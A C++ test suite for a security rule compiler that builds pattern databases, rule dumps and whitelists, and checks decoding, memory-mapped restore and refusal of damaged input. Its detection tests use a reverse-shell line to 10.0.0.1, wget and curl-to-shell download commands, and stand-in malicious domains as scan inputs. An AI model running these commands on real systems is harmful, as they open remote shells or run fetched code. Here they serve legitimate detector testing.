// The rule compiler end to end: the example rule set builds, every file
// decodes back to the source, the pattern database scans in place from a
// read-only mapping, and bad sources and damaged files are refused cleanly.
#include <fcntl.h>
#include <gtest/gtest.h>
#include <hs/hs.h>
#include <pcre.h>
#include <sys/mman.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <cstdio>
#include <cstring>
#include <filesystem>
#include <fstream>
#include <map>
#include <sstream>
#include <string>

#include "ruledb/offsets.h"
#include "ruledb/records.h"
#include "tests/support/files.h"
#include "tools/rulec/compile.h"
#include "tools/rulec/dump_source.h"
#include "tools/rulec/region_file.h"
#include "tools/rulec/pattern_db_file.h"
#include "tools/rulec/source.h"
#include "tools/rulec/whitelist_file.h"

namespace fs = std::filesystem;
using rulec::json;

namespace {

const std::string kExample = std::string(TAVO_SOURCE_DIR) + "/examples/rules/rules.json";

std::string slurp(const std::string &path) { return tavo_test::read_file(path); }

// A fresh scratch directory, removed afterwards.
struct TempDir : tavo_test::TempDir {
  TempDir() : tavo_test::TempDir("rulec_test.") {}
};

// status is the tool's exit code, or -1 if it did not exit normally, for example when a signal
// ended it.
struct RunResult {
  int status;
  std::string out, err;
};

// Runs the tool binary with args; captures its output streams.
RunResult run_tool(const std::vector<std::string> &args, const std::string &dir) {
  // The capture files lie in dir, which must exist, and are removed before returning, so tests
  // that count directory entries do not see them.
  std::string out_path = dir + "/.stdout", err_path = dir + "/.stderr";
  std::string cmd = TAVO_RULEC_PATH;
  // Quoting keeps spaces in an argument together. An argument must not itself contain a single
  // quote, and dir must need no quoting.
  for (const std::string &a : args) cmd += " '" + a + "'";
  cmd += " >" + out_path + " 2>" + err_path;
  int rc = std::system(cmd.c_str());
  // Braced initialisers are evaluated in order, so both files have been read before they are
  // removed below.
  RunResult r{WIFEXITED(rc) ? WEXITSTATUS(rc) : -1, slurp(out_path), slurp(err_path)};
  fs::remove(out_path);
  fs::remove(err_path);
  return r;
}

// The source goes through RuleSet and back to JSON, so it has the same form as decoded output.
// Comparing with the raw text of the file could fail on spelling that carries no meaning.
json canonical_example() {
  return rulec::to_json(rulec::read_rule_set(rulec::parse_source_text(slurp(kExample))));
}

class ExampleBuild : public ::testing::Test {
 protected:
  // The build runs once and all tests of the suite read the same output, so a test must not change
  // files under out. Tests that damage data work on a copy in memory or in a directory of their
  // own.
  static void SetUpTestSuite() {
    dir_ = new TempDir;
    RunResult r = run_tool({"build", kExample, "--out", dir_->path + "/out"}, dir_->path);
    ASSERT_EQ(r.status, 0) << r.err;
  }
  static void TearDownTestSuite() {
    delete dir_;
    dir_ = nullptr;
  }
  static std::string out(const std::string &name) { return dir_->path + "/out/" + name; }
  static TempDir *dir_;
};
TempDir *ExampleBuild::dir_ = nullptr;

TEST_F(ExampleBuild, EveryFileDecodesBackToItsSource) {
  // Each expectation is the part of the source that one file holds, under the same nesting as in
  // the full source. A whitelist in a subdirectory comes back under its bare file name.
  json source = canonical_example();
  struct Case {
    std::string file;
    json expect;
  } cases[] = {
      {".rules.v2", json{{"pattern_database", source["pattern_database"]}}},
      {"rules_whitelist",
       json{{"whitelists", {{"rules_whitelist", source["whitelists"]["rules_whitelist"]}}}}},
      {"applications/shop_rules_whitelist",
       json{{"whitelists",
             {{"shop_rules_whitelist", source["whitelists"]["applications/shop_rules_whitelist"]}}}}},
  };
  // The plain dump and its prepared twin must decode to the same JSON, so each expectation is
  // listed twice.
  std::vector<Case> dumps = {
      {".rules", json{{"rules_dump", source["rules_dump"]}}},
      {".rulesdump", json{{"rules_dump", source["rules_dump"]}}},
      {"phpmorvel.compiled.rules/autorules.slist",
       json{{"script_rules", {{"index", source["script_rules"]["index"]}}}}},
      {"phpmorvel.compiled.rules/autorules.slistdump",
       json{{"script_rules", {{"index", source["script_rules"]["index"]}}}}},
  };
  // Each script rule file yields two outputs, .srule and .sruledump, with a single expected
  // document.
  for (const auto &[name, rules] : source["script_rules"]["files"].items()) {
    json expect{{"script_rules", {{"files", {{name, rules}}}}}};
    dumps.push_back({"phpmorvel.compiled.rules/" + name + ".srule", expect});
    dumps.push_back({"phpmorvel.compiled.rules/" + name + ".sruledump", expect});
  }
  std::vector<Case> all(std::begin(cases), std::end(cases));
  all.insert(all.end(), dumps.begin(), dumps.end());
  // 13 files: three fixed, four dumps, and two for each of the three script rule files. The count
  // catches an example that loses a rule file, which the loop alone would not notice.
  EXPECT_EQ(all.size(), 3u + 4u + 6u);
  for (const Case &c : all) {
    RunResult r = run_tool({"inspect", out(c.file)}, dir_->path);
    ASSERT_EQ(r.status, 0) << c.file << ": " << r.err;
    // Parsed values are compared, so the layout of the printed text does not matter.
    EXPECT_EQ(json::parse(r.out), c.expect) << c.file;
  }
}

// A loading process maps the rules dump, the script index and the rule
// files it needs at once: each prepared file must record a range of its
// own, or all but one fall back to a full restore.
TEST_F(ExampleBuild, EveryPreparedDumpMapsAtItsOwnAddressInOneProcess) {
  std::vector<std::string> prepared = {".rulesdump", "phpmorvel.compiled.rules/autorules.slistdump"};
  for (const char *name : {"common", "shop_import", "legacy_upload"})
    prepared.push_back(std::string("phpmorvel.compiled.rules/") + name + ".sruledump");
  std::vector<std::pair<uint64_t, uint64_t>> ranges;  // recorded [start, end)
  for (const std::string &name : prepared) {
    // The first 32 bytes are enough: the mapping address is at offset 8, the data offset at 16 and
    // the data size at 24, each 8 bytes long.
    std::string head = slurp(out(name)).substr(0, 32);
    ASSERT_EQ(head.size(), 32u) << name;
    uint64_t at, data_offset, size;
    std::memcpy(&at, head.data() + 8, 8);
    std::memcpy(&data_offset, head.data() + 16, 8);
    std::memcpy(&size, head.data() + 24, 8);
    // Ranges are half-open, so one may start exactly where another ends: [100, 200) and [200, 300)
    // do not overlap. Each new range is checked against those before it, which covers every pair.
    for (const auto &[lo, hi] : ranges) EXPECT_TRUE(at + data_offset + size <= lo || at >= hi) << name;
    ranges.emplace_back(at, at + data_offset + size);
  }
  // Regions stay mapped until the last one has been restored. Releasing each at once would let two
  // files share an address without being noticed.
  std::vector<std::pair<void *, void (*)(void *)>> mapped;
  for (size_t i = 0; i < prepared.size(); ++i) {
    void (*release)(void *) = nullptr;
    void *region = brp_restore_mmap_dump(out(prepared[i]).c_str(), &release);
    // The region begins 32 bytes after the recorded address, and a restore at another place gives
    // a different pointer. This is an EXPECT, so that after a mismatch the regions already mapped
    // still get released.
    EXPECT_EQ(reinterpret_cast<uint64_t>(region), ranges[i].first + 32) << prepared[i];
    if (region != nullptr) mapped.emplace_back(region, release);
  }
  for (const auto &[region, release] : mapped) release(region);
}

TEST_F(ExampleBuild, DangerMarksAreNamedByThePathsHash) {
  // The first name is written out in full, so a change of the naming scheme shows even if
  // mark_name() changes with it. The second goes through mark_name().
  EXPECT_TRUE(fs::exists(
      out("malware/1cbc06c6fc7544ef290ed5cbf654ecae7e53f2f45c44f211e27b675954c0d923")));
  EXPECT_TRUE(fs::exists(out("malware/" + rulec::mark_name("/var/www/shop/images/x.php"))));
  // Exactly two entries: no staging file or other leftover may remain beside the marks.
  EXPECT_EQ(std::distance(fs::directory_iterator(out("malware")), fs::directory_iterator{}), 2);
}

// Field checks of a restored rules dump through the stored records; returns
// a description of the first mismatch, or "" when all hold.
std::string check_rules_dump_fields(void *region) {
  // Slot 0 holds the root record that build_rules_dump_region() stored. The checks run through the
  // restored pointers, so a wrongly relocated pointer shows up as a mismatch or a crash.
  auto *gd = static_cast<global_data *>(brp_get_pointer_with_number(region, 0));
  if (gd == nullptr) return "no global_data record";
  if (gd->signature != 20261220001) return "signature";
  if (gd->rce_patterns == nullptr || gd->rce_patterns->rce_log != 1 || gd->rce_patterns->size <= 0)
    return "first rce pattern";
  // The value is letter, passthrough and check-flag digit; three bytes are compared, without the
  // terminating zero.
  const char *info = static_cast<const char *>(map_get_(map_of(&gd->function_dict), "system"));
  if (info == nullptr || std::string(info, 3) != "sd6") return "function_dict";
  const rule_record *r = gd->all_rules;
  if (r == nullptr || r->id != 1101 || r->level != 1 || std::strcmp(static_cast<const char *>(r->info),
      "download piped to a shell") != 0)
    return "first rule";
  if (!r->use_functions || map_get_(map_of(r->functions), "popen") == nullptr) return "rule functions";
  // This part relies on the order of the example's rules: the second uses a quick prefix and the
  // third a quick character. A new rule placed before them means changing these checks.
  const rule_record *quick = r->next;
  if (quick->quick_mode != 1 || quick->quick_prefix_len != 4 ||
      std::memcmp(quick->quick_prefix, "bash", 4) != 0)
    return "quick prefix";
  if (quick->next->quick_mode != 2 || quick->next->quick_char != 'n') return "quick char";
  // The group's first reference must lead to the very record that heads all_rules. Equal content
  // in a separate copy would not pass.
  const rule_group *g = gd->groups;
  if (g == nullptr || g->id != 1 || !g->global || std::strcmp(g->name, "shell") != 0 ||
      g->rules->rule != gd->all_rules)
    return "first group";
  if (g->next->global != 0) return "second group";
  if (gd->fp_targets.count != 3) return "fp_targets";
  if (gd->fp_map.list_count != 2) return "fp_map";
  return "";
}

TEST_F(ExampleBuild, DumpsRestoreAndReadBackThroughTheRecords) {
  // The plain restore returns heap memory, which the test frees with free(). The mapped form below
  // comes with its own release function instead.
  void *region = brp_restore_dump(out(".rules").c_str(), 0xA5);
  ASSERT_NE(region, nullptr);
  EXPECT_EQ(check_rules_dump_fields(region), "");
  free(region);

  // The prepared form maps at its recorded address, in a child process. The
  // tool's own prepared file records an address of the tool's process,
  // which this process image may already use (exit 2: the loaders then fall
  // back to the dump file); a file prepared inside the child itself records
  // an address that is free there, so that restore must succeed.
  auto restore_in_child = [&](bool prepare_here) {
    // The child starts with a copy of this process's address space, and whatever it maps is gone
    // when it exits, so the two runs cannot affect each other.
    pid_t pid = fork();
    if (pid == 0) {
      std::string path = out(".rulesdump");
      if (prepare_here) {
        path = dir_->path + "/child.rulesdump";
        // The exit codes tell the stages apart: 4 when preparing failed, 2 when nothing was
        // mapped, 3 when a field was wrong and 0 when all held.
        if (brp_create_mmap_dump(out(".rules").c_str(), path.c_str()) != 0) _exit(4);
      }
      void (*release)(void *) = nullptr;
      void *mapped = brp_restore_mmap_dump(path.c_str(), &release);
      if (mapped == nullptr) _exit(2);
      std::string problem = check_rules_dump_fields(mapped);
      release(mapped);
      // _exit skips the exit handlers and stream flushing inherited from the test process, which
      // would otherwise run a second time in the child.
      _exit(problem.empty() ? 0 : 3);
    }
    int status = 0;
    waitpid(pid, &status, 0);
    // A child ended by a signal gives -1, which matches none of the accepted codes, so a crash
    // while reading the mapping fails the test.
    return WIFEXITED(status) ? WEXITSTATUS(status) : -1;
  };
  int tool_prepared = restore_in_child(false);
  EXPECT_TRUE(tool_prepared == 0 || tool_prepared == 2) << tool_prepared;
  // Only 0 will do here, as the file was prepared by the process that maps it.
  EXPECT_EQ(restore_in_child(true), 0);

  void *index = brp_restore_dump(out("phpmorvel.compiled.rules/autorules.slist").c_str(), 0xA5);
  ASSERT_NE(index, nullptr);
  void *value = map_get_(map_of(static_cast<stored_map *>(brp_get_pointer_with_number(index, 0))),
                         "/var/www/shop/admin/import.php");
  ASSERT_NE(value, nullptr);
  const char *base;
  // The value holds the address of the base name, so the pointer is copied out first; it may be
  // unaligned in the region.
  std::memcpy(&base, value, 8);
  EXPECT_STREQ(base, "shop_import");
  free(index);

  void *file = brp_restore_dump(out("phpmorvel.compiled.rules/shop_import.srule").c_str(), 0xA5);
  ASSERT_NE(file, nullptr);
  auto *first = static_cast<rule_record *>(brp_get_pointer_with_number(file, 0));
  ASSERT_NE(first, nullptr);
  EXPECT_EQ(first->id, 7101u);
  // The example file holds one rule, so its list must end right after the first record.
  EXPECT_EQ(first->next, nullptr);
  free(file);
}

// Collects the ids that a database reports for one input.
int collect_id(unsigned int id, unsigned long long, unsigned long long, unsigned int, void *ctx) {
  // Returning 0 lets the scan go on, so all matches of the input are collected and not just the
  // first.
  static_cast<std::vector<unsigned> *>(ctx)->push_back(id);
  return 0;
}

TEST_F(ExampleBuild, PatternDatabaseScansInPlaceFromAReadOnlyMapping) {
  int fd = open(out(".rules.v2").c_str(), O_RDONLY);
  ASSERT_GE(fd, 0);
  struct stat st;
  ASSERT_EQ(fstat(fd, &st), 0);
  // The mapping is read-only, so code that tried to write to the image, say to fix up a database
  // before use, would fault here.
  void *map = mmap(nullptr, st.st_size, PROT_READ, MAP_PRIVATE, fd, 0);
  ASSERT_NE(map, MAP_FAILED);
  // The mapping stays valid after the descriptor is closed.
  close(fd);
  pd_view v{static_cast<const unsigned char *>(map), static_cast<uint64_t>(st.st_size)};
  const pattern_db_header *h = pd_header(v);
  ASSERT_NE(h, nullptr);

  // One scratch fits every listed database.
  hs_scratch_t *scratch = nullptr;
  // hs_alloc_scratch() is called with the same scratch for each database and enlarges it when
  // needed, so at the end it serves them all. A scan with a scratch that was not prepared for its
  // database would return an error.
  int listed = 0;
  for (uint64_t i = 0;; ++i) {
    uint64_t off = pd_offset_at(v, h->database_list, i);
    // The list has no stored length here; the first invalid offset ends it.
    if (!pd_valid_offset(off)) break;
    const hs_database_t *db = pd_hs_database(v, off);
    ASSERT_NE(db, nullptr) << "database " << i;
    ASSERT_EQ(hs_alloc_scratch(db, &scratch), HS_SUCCESS);
    ++listed;
  }
  // A lower bound, so that an empty or early-ending list cannot pass, while the example may still
  // grow.
  EXPECT_GT(listed, 20);

  rulec::PatternDb src =
      rulec::read_pattern_db(canonical_example()["pattern_database"], "/pattern_database");
  // Expected ids are worked out from the source with condition_bit(), so adding or reordering
  // conditions does not break the test.
  auto bit = [&](const char *name) { return static_cast<unsigned>(rulec::condition_bit(src, name)); };
  auto function = [&](const char *name) -> const function_entry * {
    // A linear walk by name that gives null once the list ends, which the callers assert on.
    for (uint64_t i = 0;; ++i) {
      uint64_t off = pd_offset_at(v, kPdFunctionsArray, i);
      if (!pd_valid_offset(off)) return nullptr;
      const function_entry *fe = pd_function(v, off);
      if (fe && std::strcmp(pd_string(v, fe->name), name) == 0) return fe;
    }
  };
  auto scan = [&](uint64_t db_off, const std::string &data) {
    std::vector<unsigned> ids;
    const hs_database_t *db = pd_hs_database(v, db_off);
    // A lambda that returns a value cannot use ASSERT, so the null case is recorded here and the
    // scan is skipped by the test below.
    EXPECT_NE(db, nullptr);
    if (db) {
      EXPECT_EQ(hs_scan(db, data.data(), static_cast<unsigned>(data.size()), 0, scratch,
                        collect_id, &ids),
                HS_SUCCESS);
    }
    // One pattern can match at several end offsets and be reported each time, in no order by id.
    // Sorting and removing repeats leaves a set, so the expected lists must be written in
    // ascending order.
    std::sort(ids.begin(), ids.end());
    ids.erase(std::unique(ids.begin(), ids.end()), ids.end());
    return ids;
  };

  const function_entry *exec = function("exec");
  ASSERT_NE(exec, nullptr);
  // The mask picks out the five flags under test; other bits of the word may change freely.
  EXPECT_EQ(exec->flags & (tavo::kFnScanValue | tavo::kFnExcludeParams | tavo::kFnExcludeScript |
                           tavo::kFnScanScript | tavo::kFnInfoBit),
            tavo::kFnScanValue | tavo::kFnExcludeParams | tavo::kFnExcludeScript |
                tavo::kFnScanScript | tavo::kFnInfoBit);
  // download_tool needs confirmation: its id is the first confirmation id.
  unsigned confirm_id = h->plain_ids;
  // The semicolon sets a condition directly, while the download only yields a confirmation id.
  // That condition does not hold until the second step has agreed.
  EXPECT_EQ(scan(exec->data_db, "ls; wget http://x/a.sh"),
            (std::vector<unsigned>{bit("shell_meta"), confirm_id}));
  EXPECT_EQ(scan(exec->data_db, "bash -i >& /dev/tcp/10.0.0.1/4444"),
            (std::vector<unsigned>{bit("shell_meta"), bit("reverse_shell")}));
  // An ordinary command must report nothing, not even a candidate for confirmation.
  EXPECT_EQ(scan(exec->data_db, "ls -la"), std::vector<unsigned>{});
  // This uses the database for script paths, not the one for values. The path has a capital U, and
  // the match must hold all the same.
  EXPECT_EQ(scan(exec->script_db, "/var/www/site/Uploads/x.php"),
            std::vector<unsigned>{bit("script_in_uploads")});

  // The confirmation entry sets the condition's bit, anchored at the start.
  const confirm_entry *ce = pd_confirm(v, pd_offset_at(v, h->confirm_table, confirm_id - h->plain_ids));
  ASSERT_NE(ce, nullptr);
  EXPECT_EQ(static_cast<unsigned>(ce->bit), bit("download_tool"));
  // PCRE uses the last third of the vector as work space, so 30 integers leave room for 10 pairs:
  // the whole match and nine groups.
  int ovec[30];
  auto confirm = [&](const std::string &s) {
    return pcre_exec(static_cast<const pcre *>(pd_confirm_code(ce)), nullptr, s.data(),
                     static_cast<int>(s.size()), 0, PCRE_ANCHORED | PCRE_NO_START_OPTIMIZE, ovec, 30);
  };
  // A positive result is a match. No match and errors are negative, so the check that follows
  // takes any result of 0 or less as not confirmed.
  EXPECT_GT(confirm("ls; wget http://x/a.sh"), 0);
  EXPECT_LE(confirm("ls; wget --help"), 0);

  const function_entry *fopen_fn = function("fopen");
  ASSERT_NE(fopen_fn, nullptr);
  // The header stores the entry as an offset from the start of the image, so the pointer is turned
  // back into an offset before comparing.
  EXPECT_EQ(h->fopen_function, reinterpret_cast<const unsigned char *>(fopen_fn) - v.base);
  // The first parameter has a database of its own. The upper-case extension must still count as a
  // PHP target.
  EXPECT_EQ(scan(fopen_fn->first_param_db, "/var/www/site/shell.PHP"),
            std::vector<unsigned>{bit("php_target")});
  // These two databases answer yes or no: a hit is reported as id 0 and is not a condition bit.
  EXPECT_EQ(scan(h->exclusion_db, "/usr/share/php/PEAR.php"), std::vector<unsigned>{0});
  EXPECT_EQ(scan(h->domain_db, "evil.example"), std::vector<unsigned>{0});
  EXPECT_EQ(scan(h->domain_db, "good.example"), std::vector<unsigned>{});

  // The databases were used inside the mapping, so it is given up only after the last scan.
  hs_free_scratch(scratch);
  munmap(map, st.st_size);
}

TEST_F(ExampleBuild, TheLibraryLoadsTheToolsPatternDatabase) {
  static std::string path;  // the library keeps the path by pointer
  path = out(".rules.v2");
  // Both path settings name the same file, so the result does not depend on which of them the
  // library opens.
  tavo_pd_set_v2_database_paths(path.c_str(), path.c_str());
  ASSERT_EQ(tavo_pd_database_init(), 1);
  EXPECT_EQ(tavo_get_current_db_sig(), 20261220);
  // The exec entry: letter e, flags with bit 0 and scans: "e", "d", 0x50.
  std::string bytes = slurp(path);
  // A vector of 64-bit words gives the image 8-byte alignment, which a string does not promise.
  // The length is rounded up, so 13 bytes take 2 words.
  std::vector<uint64_t> buf((bytes.size() + 7) / 8);
  std::memcpy(buf.data(), bytes.data(), bytes.size());
  pd_view v{reinterpret_cast<const unsigned char *>(buf.data()), bytes.size()};
  // exec is expected to be the first function of the list, hence index 0.
  const function_entry *exec = pd_function(v, pd_offset_at(v, kPdFunctionsArray, 0));
  ASSERT_NE(exec, nullptr);
  unsigned char info[3];
  tavo_pd_database_make_info(exec, info);
  EXPECT_EQ(info[0], 'e');
  EXPECT_EQ(info[1], 'd');
  EXPECT_EQ(info[2], 0x50);
  // Ends the library's use of the database, so that its state does not reach into later tests of
  // this process.
  tavo_pd_database_deinit();
}

TEST_F(ExampleBuild, DamagedPatternDatabaseIsRefusedNotMisread) {
  std::string bytes = slurp(out(".rules.v2"));
  std::vector<uint64_t> buf((bytes.size() + 7) / 8);
  std::memcpy(buf.data(), bytes.data(), bytes.size());
  auto *data = reinterpret_cast<unsigned char *>(buf.data());
  // Every cut of the file is refused with an error (or, past the last
  // record, still decodes); none reads outside the image (ASan build).
  size_t refused = 0;
  // An odd step makes the cuts fall at changing alignments and inside different records, starting
  // with an empty image. An exception other than SourceError is not caught here and fails the
  // test.
  for (size_t len = 0; len < bytes.size(); len += 211) {
    try {
      rulec::read_pattern_db_file(data, len);
    } catch (const rulec::SourceError &) {
      ++refused;
    }
  }
  EXPECT_GT(refused, 0u);
  // Damaged offsets inside records.
  const auto *h = reinterpret_cast<const pattern_db_header *>(data);
  uint64_t first_fn;
  // The offset of the first function record is read from the intact image, so that the damage
  // below can be aimed at that record.
  std::memcpy(&first_fn, data + kPdFunctionsArray, 8);
  // Each case writes 8 bytes at the given offset and names a text the error must contain. The
  // write is wider than some fields: 1000 at offset 20 also zeroes bytes 24 to 27.
  struct Damage {
    uint64_t at, value;
    const char *problem;
  } damages[] = {
      {0, 1, "bad magic"},
      {8, 1793, "unsupported version"},
      {20, 1000, "bit_words"},
      {32, bytes.size() - 4, "initial_bits"},
      {kPdFunctionsArray, bytes.size() + 64, ""},  // list ends: decodes fewer functions
      {first_fn, bytes.size() + 8, "name"},
      {h->catalog, 0x7b7b7b7b7b7b7b7bULL, "catalog"},
  };
  for (const Damage &d : damages) {
    // Every case starts from the undamaged image, so only one place is wrong at a time.
    std::vector<uint64_t> copy = buf;
    std::memcpy(reinterpret_cast<unsigned char *>(copy.data()) + d.at, &d.value, 8);
    try {
      rulec::read_pattern_db_file(reinterpret_cast<unsigned char *>(copy.data()), bytes.size());
      // Being accepted is allowed only for the case with an empty problem text. If that case is
      // refused instead, the search below still succeeds, since an empty text is found in any
      // message.
      EXPECT_STREQ(d.problem, "") << "offset " << d.at << " accepted";
    } catch (const rulec::SourceError &e) {
      EXPECT_NE(std::string(e.what()).find(d.problem), std::string::npos) << e.what();
    }
  }
}

// The third value is the address to which the region's stored pointers refer. For a region still
// in its own buffer, that is the buffer's address.
rulec::RegionView view_of(const std::vector<unsigned char> &region) {
  return rulec::RegionView{region.data(), region.size(), reinterpret_cast<uint64_t>(region.data())};
}

TEST(RuleRegions, BuiltRegionsDecodeBackAndServeTheLibrarysLookups) {
  json source = canonical_example();
  rulec::RulesDump dump = rulec::read_rules_dump(source["rules_dump"], "/rules_dump");
  rulec::RegionPair pair = rulec::build_rules_dump_region(dump);
  EXPECT_EQ(pair.region.size(), pair.twin.size());
  // Region and twin are decoded separately and must give the same source, although each holds
  // pointers into its own buffer.
  EXPECT_EQ(rulec::to_json(rulec::decode_rules_dump(view_of(pair.region))), source["rules_dump"]);
  EXPECT_EQ(rulec::to_json(rulec::decode_rules_dump(view_of(pair.twin))), source["rules_dump"]);

  // The stored maps and sets answer the containers' own lookups.
  auto *gd = static_cast<global_data *>(brp_get_pointer_with_number(pair.region.data(), 0));
  ASSERT_NE(gd, nullptr);
  const char *info = static_cast<const char *>(map_get_(map_of(&gd->function_dict), "exec"));
  ASSERT_NE(info, nullptr);
  // Letter 'e', passthrough 'd' and check flags 6, read back from the value the builder wrote.
  EXPECT_EQ(std::string(info, 3), "ed6");
  // A name that was never stored must give null, even if its bucket holds other nodes.
  EXPECT_EQ(map_get_(map_of(&gd->function_dict), "strlen"), nullptr);
  EXPECT_NE(map_get_(map_of(&gd->domain_map), "c2.badhost.test"), nullptr);
  EXPECT_STREQ(static_cast<const char *>(map_get_(map_of(&gd->letter_dict), "m")), "mail");
  const std::string log = "/var/log/app/error.log";
  // The partial lookup returns an item index, or -1 when nothing fits. Both outcomes are checked
  // against the same set.
  EXPECT_GE(tavo_rev_ordered_find_partial(set_of(&gd->fp_targets), log.data(), log.size()), 0);
  const std::string php = "/var/www/site/index.php";
  EXPECT_EQ(tavo_rev_ordered_find_partial(set_of(&gd->fp_targets), php.data(), php.size()), -1);
  // The global false-positive map's list for a script holds its entries.
  const std::string cron = "/var/www/site/wp-cron.php";
  // The index found in the set is used for the lists as well; this is the pairing that
  // Builder::fp_map() sets up.
  int idx = tavo_rev_ordered_find(set_of(&gd->fp_map.set), cron.data(), cron.size());
  ASSERT_GE(idx, 0);
  // Arrays inside a region are unaligned: read their elements with memcpy.
  const rule_record *fp;
  std::memcpy(&fp, reinterpret_cast<const unsigned char *>(gd->fp_map.lists) + 8 * idx, 8);
  ASSERT_NE(fp, nullptr);
  // The two entries must come in source order: the first names a source, and the second has none,
  // which is stored as null.
  EXPECT_STREQ(fp->source, "Args");
  EXPECT_GT(fp->pattern.size, 0);
  EXPECT_EQ(fp->next->source, nullptr);
  // A rule's compiled pattern runs as stored.
  const rule_record *r = gd->all_rules;
  ASSERT_NE(r, nullptr);
  EXPECT_EQ(r->id, 1101u);
  int ovec[30];
  const std::string cmd = "curl http://x/a | sh";
  // The pattern is run directly from the region's bytes, without study data, which shows that the
  // copied image is complete.
  EXPECT_GT(pcre_exec(static_cast<const pcre *>(r->pattern.code), nullptr, cmd.data(),
                      static_cast<int>(cmd.size()), 0, PCRE_ANCHORED, ovec, 30),
            0);

  rulec::ScriptRules sr = rulec::read_script_rules(source["script_rules"], "/script_rules");
  rulec::RegionPair index = rulec::build_script_index_region(sr.index);
  EXPECT_EQ(rulec::decode_script_index(view_of(index.region)), sr.index);
  auto *index_map = static_cast<stored_map *>(brp_get_pointer_with_number(index.region.data(), 0));
  // The value is the address of the base name's pointer, so one more copy is needed to reach the
  // text.
  void *value = map_get_(map_of(index_map), "*");
  ASSERT_NE(value, nullptr);
  const char *base;
  std::memcpy(&base, value, 8);
  EXPECT_STREQ(base, "common");
  for (const auto &[name, rules] : sr.files) {
    rulec::RegionPair file = rulec::build_rule_file_region(rules);
    // Both sides are turned into JSON for the comparison, so a difference in any field that is
    // written out shows up.
    EXPECT_EQ(rulec::rule_list_json(rulec::decode_rule_file(view_of(file.region))),
              rulec::rule_list_json(rules))
        << name;
  }
}

TEST(RuleRegions, DamagedRegionsAreRefusedNotMisread) {
  json source = canonical_example();
  rulec::RegionPair pair =
      rulec::build_rules_dump_region(rulec::read_rules_dump(source["rules_dump"], "/rules_dump"));
  // Overwrite each 8-byte word in turn with an address outside the region
  // (and with the region's own start, making loops possible); every decode
  // either succeeds or throws, never reads outside (ASan build).
  size_t refused = 0;
  // The value 1 lies outside the region. The region's start lies inside it but leads to the wrong
  // kind of data, so it passes a plain range check and has to be caught by later ones.
  const uint64_t bad[] = {1, reinterpret_cast<uint64_t>(pair.region.data())};
  uint64_t used = 0;
  std::memcpy(&used, pair.region.data() + 16, 8);  // next_elem: end of the data
  // The stored end is an absolute address; taking away the buffer's address gives the number of
  // bytes in use. Damage beyond that would touch only free space.
  used -= reinterpret_cast<uint64_t>(pair.region.data());
  // Visits offsets 56, 96, 136 and so on, one word in five, which bounds the number of full
  // decodes.
  for (uint64_t at = 56; at + 8 <= used; at += 40) {
    for (uint64_t value : bad) {
      std::vector<unsigned char> copy = pair.region;
      std::memcpy(copy.data() + at, &value, 8);
      // The bytes are a copy, but the pointers in it still refer to the original buffer. The view
      // therefore takes its base from pair.region; with the copy's own address, undamaged pointers
      // would be refused too.
      rulec::RegionView v{copy.data(), copy.size(), reinterpret_cast<uint64_t>(pair.region.data())};
      try {
        rulec::decode_rules_dump(v);
      } catch (const rulec::SourceError &) {
        ++refused;
      }
    }
  }
  // Many altered words are harmless to decoding, so only a minimum of refusals is required.
  EXPECT_GT(refused, 10u);
}

TEST(WhitelistFile, DamagedFilesAreRefused) {
  rulec::Whitelist wl;
  wl.version = 4;
  wl.entries.push_back({"/a.php", false, {7, 3}});
  std::vector<unsigned char> v4 = rulec::write_whitelist(wl);
  // Two cuts fall at the end, one byte and four bytes short; the other two leave only the first 7
  // or 5 bytes of the file.
  for (size_t cut : {v4.size() - 1, v4.size() - 4, size_t{7}, size_t{5}}) {
    EXPECT_THROW(rulec::read_whitelist_file(v4.data(), cut), rulec::SourceError) << cut;
  }
  wl.version = 3;
  std::vector<unsigned char> v3 = rulec::write_whitelist(wl);
  // Version 3 uses records of fixed size: 4 bytes of header and 4228 bytes for the single entry.
  ASSERT_EQ(v3.size(), 4u + 4228u);
  EXPECT_THROW(rulec::read_whitelist_file(v3.data(), v3.size() - 1), rulec::SourceError);
  std::vector<unsigned char> v5 = v3;
  // Only the version byte changes, from 3 to 5. The rest is still well formed, so the refusal must
  // come from the version.
  v5[0] = 5;
  EXPECT_THROW(rulec::read_whitelist_file(v5.data(), v5.size()), rulec::SourceError);
  // The intact file is read last, to show that the refusals above come from the damage and not
  // from the data.
  rulec::Whitelist back = rulec::read_whitelist_file(v3.data(), v3.size());
  EXPECT_EQ(rulec::to_json(back), rulec::to_json(wl));
}

TEST(BadSource, RefusedWithFilePlaceAndProblemAndNoOutput) {
  const std::string good_fn =
      R"({"name": "exec", "letter": "e", "rules": [{"id": 1, "group": 1, "when": ["c"]}]})";
  // Wraps one condition and one function in a minimal source whose only group is 1, so that each
  // case can spoil a single part. This is why a rule in group 9 has no group to belong to.
  auto pd = [&](const std::string &conditions, const std::string &fn) {
    return R"({"pattern_database": {"groups": [{"id": 1}], "conditions": [)" + conditions +
           R"(], "functions": [)" + fn + "]}}";
  };
  const std::string cond = R"({"name": "c", "regex": "abc"})";
  // place is line:column for a syntax error and otherwise the path to the faulty value, with list
  // positions counted from 0. The colour case inserts its unknown field just after the opening
  // brace.
  struct Case {
    std::string text, place, problem;
  } cases[] = {
      {"{\n  \"pattern_database\": {\n    \"signature\": 1,,\n", "3:20", "syntax error"},
      {pd(cond, good_fn).replace(1, 0, R"("colour": 1, )"), "/colour", "unknown field"},
      {pd(R"({"name": "c", "regex": "ab(c"})", good_fn), "/pattern_database/conditions/0/regex",
       "does not compile"},
      {pd(R"({"name": "c", "regex": "abc", "confirm": "x[y"})", good_fn),
       "/pattern_database/conditions/0/confirm", "does not compile"},
      {pd(cond, R"({"name": "exec", "letter": "e", "rules": [{"id": 1, "group": 1, "level": 4294967296, "when": ["c"]}]})"),
       "/pattern_database/functions/0/rules/0/level", "out of range"},
      {pd(cond, R"({"name": "exec", "letter": "e", "rules": [{"id": 1, "group": 9, "when": ["c"]}]})"),
       "/pattern_database/functions/0/rules/0/group", "no group"},
      {pd(cond, R"({"name": "exec", "letter": "e", "rules": [{"id": 1, "group": 1, "when": ["nope"]}]})"),
       "/pattern_database/functions/0/rules/0/when/0", "unknown condition"},
      {pd(cond, R"({"name": "exec", "letter": "e", "rules": [{"id": 1, "group": 1, "when": ["fopen_not_read_only"]}]})"),
       "/pattern_database/functions/0/rules/0/when", "initial_bits"},
      {R"({"whitelists": {"rules_whitelist": {"version": 4, "entries": [{"script": "/a", "rules": [0]}]}}})",
